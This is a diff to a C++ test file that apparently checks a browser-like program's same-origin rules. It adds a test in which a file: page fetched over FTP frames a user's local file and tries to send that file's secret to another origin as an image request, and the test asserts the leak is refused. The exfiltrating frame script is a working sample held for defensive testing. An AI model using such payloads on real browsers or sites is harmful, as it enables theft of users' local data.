@@ -1,10 +1,12 @@
 // Pages of one site attacking another's, end to end: the program under its
 // own Xvfb loads pages from nginx on two loopback ports (two origins, each
-// redirecting to two data: pages). An attack that works
+// redirecting to two data: pages), and vsftpd for another host's file:
+// pages. An attack that works
 // shows as a request for a "leak" picture in nginx's log; each test also
 // shows that the attack ran, that the victim page still works and that a
 // page of the victim's own site keeps its access.
 #include <gtest/gtest.h>
+#include "tests/support/ftp_fixture.h"
 #include "tests/support/nginx_fixture.h"
 #include "tests/support/testsupport.h"
 #include "tests/support/xprogram.h"
@@ -210,6 +212,39 @@ TEST_F(PageOrigins, ADataPageReachedThroughARedirectIsTheRedirectingServers) {
   EXPECT_FALSE(Requested("/same.gif?s3cret").empty()) << run_.Output() << Log();
   ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
   EXPECT_EQ(Log().find("/leak.gif"), std::string::npos) << Log();
+  EXPECT_TRUE(run_.Running()) << run_.Output();
+}
+
+// A file: address of another host is that host's FTP file: its page is
+// refused the user's local file it frames, which the same page read from
+// a local file reads. (It was not loaded at all; before that every file:
+// page was local.)
+TEST_F(PageOrigins, AFileOfAnotherHostFetchedByFtpIsRefusedALocalFile) {
+  cvtest::Vsftpd ftp;
+  const std::string local = home_ / "local.html";
+  cvtest::WriteFile(local, "<html><head><script>var secret = 'local-secret'; (new Image()).src = '" + a_ +
+                               "/alive.gif?' + location.protocol;</script></head><body><p>local</p></body></html>\n");
+  auto page = [&](const std::string& reportTo, const std::string& next) {
+    return "<html><head><title>Frames</title><script>function go() {"
+           " setTimeout(function() { (new Image()).src = '" +
+           a_ + "/after.gif?" + reportTo + "'; " + next +
+           " }, 1500);"
+           " (new Image()).src = '" +
+           a_ + "/ran.gif?" + reportTo + "';" + " (new Image()).src = '" + reportTo +
+           "?' + frames.l.secret; }</script></head>"
+           "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 500)\"><frame name=l src=\"file://" +
+           local + "\"><frame name=r src=\"about:blank\"></frameset></html>\n";
+  };
+  ASSERT_TRUE(ftp.Start()) << ftp.error();
+  const std::string remote = "file://127.0.0.1:" + std::to_string(ftp.port()) + "/frames.html";
+  ASSERT_TRUE(cvtest::WriteFile(ftp.pub() + "/frames.html", page(b_ + "/leak.gif", "")));
+  const std::string top = home_ / "frames.html";
+  ASSERT_TRUE(cvtest::WriteFile(top, page(a_ + "/same.gif", "location = '" + remote + "';")));
+  Start("file://" + top);
+  EXPECT_FALSE(Requested("/same.gif?local-secret").empty()) << run_.Output() << Log();
+  EXPECT_FALSE(Requested("/ran.gif?" + b_ + "/leak.gif").empty()) << run_.Output() << Log() << ftp.Log();
+  ASSERT_FALSE(Requested("/after.gif?" + b_ + "/leak.gif").empty()) << run_.Output() << Log();
+  EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
   EXPECT_TRUE(run_.Running()) << run_.Output();
 }
 
